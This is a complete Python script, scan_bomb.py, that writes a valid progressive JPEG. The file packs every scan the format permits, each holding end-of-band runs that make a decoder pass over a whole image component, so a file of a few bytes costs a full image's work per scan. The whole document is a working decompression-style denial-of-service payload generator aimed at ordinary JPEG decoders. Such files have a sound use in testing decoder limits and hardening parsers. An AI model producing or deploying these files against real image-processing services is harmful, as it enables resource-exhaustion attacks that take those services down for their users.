#!/usr/bin/env python3
# SPDX-License-Identifier: GPL-3.0-or-later
"""Writes a valid progressive JPEG of a flat grey image whose AC
coefficients are sent one at a time and one bit at a time: every scan the
format allows (2647 for three components), each a few end-of-band runs that
cost a decoder a pass over the whole component.  A few bytes of file thus
buy a full image's work per scan.

    scan_bomb.py WIDTH HEIGHT OUT.jpg [SCANS]

SCANS stops it after that many scans, still a valid file.
"""

import struct
import sys


class Bits:
    def __init__(self):
        self.out = bytearray()
        self.acc = 0
        self.n = 0

    def put(self, value, count):
        for i in range(count - 1, -1, -1):
            self.acc = (self.acc << 1) | ((value >> i) & 1)
            self.n += 1
            if self.n == 8:
                self.out.append(self.acc)
                if self.acc == 0xFF:
                    self.out.append(0)      # byte stuffing
                self.acc = self.n = 0

    def flush(self):
        if self.n:
            self.put((1 << (8 - self.n)) - 1, 8 - self.n)   # padded with ones
        return bytes(self.out)


def segment(marker, body):
    return struct.pack(">BBH", 0xFF, marker, len(body) + 2) + body


def scan_bomb(width, height, scans=None, max_al=13):
    """The file's bytes.  scans: at most this many scans; max_al: the first
    pass's point transform (13 is the most a decoder of 8-bit data
    accepts)."""
    comps = [(1, 2, 2), (2, 1, 1), (3, 1, 1)]          # 4:2:0
    out = bytearray(b"\xFF\xD8")
    out += segment(0xDB, b"\x00" + bytes([1] * 64))
    sof = struct.pack(">BHHB", 8, height, width, len(comps))
    for cid, h, v in comps:
        sof += bytes([cid, (h << 4) | v, 0])
    out += segment(0xC2, sof)
    # DC: one code, "0", for a difference of 0.  AC: a 4-bit code for each
    # end-of-band run length EOB0 to EOB14.
    out += segment(0xC4, b"\x00" + bytes([1] + [0] * 15) + b"\x00")
    eob_symbols = [r << 4 for r in range(15)]
    out += segment(0xC4, b"\x10" + bytes([0, 0, 0, 15] + [0] * 12) + bytes(eob_symbols))

    mcus = ((width + 15) // 16) * ((height + 15) // 16)
    bits = Bits()
    for _ in range(mcus * 6):
        bits.put(0, 1)
    out += segment(0xDA, bytes([3, 1, 0x00, 2, 0x00, 3, 0x00, 0, 0, 0])) + bits.flush()
    left_scans = (scans or 1 << 30) - 1

    for cid, h, v in comps:
        blocks = ((-(-width * h // 2) + 7) // 8) * ((-(-height * v // 2) + 7) // 8)
        for k in range(1, 64):
            passes = [(0, max_al)] + [(al, al - 1) for al in range(max_al, 0, -1)]
            for ah, al in passes[:max(0, left_scans)]:
                left_scans -= 1
                bits = Bits()
                left = blocks
                while left:
                    run = min(left, 32767)
                    r = run.bit_length() - 1
                    bits.put(r, 4)                  # the code of EOBr is r
                    bits.put(run - (1 << r), r)
                    left -= run
                out += segment(0xDA, bytes([1, cid, 0x00, k, k, (ah << 4) | al]))
                out += bits.flush()
    out += b"\xFF\xD9"
    return bytes(out)


if __name__ == "__main__":
    w, h, path = int(sys.argv[1]), int(sys.argv[2]), sys.argv[3]
    with open(path, "wb") as f:
        f.write(scan_bomb(w, h, int(sys.argv[4]) if len(sys.argv) > 4 else None))
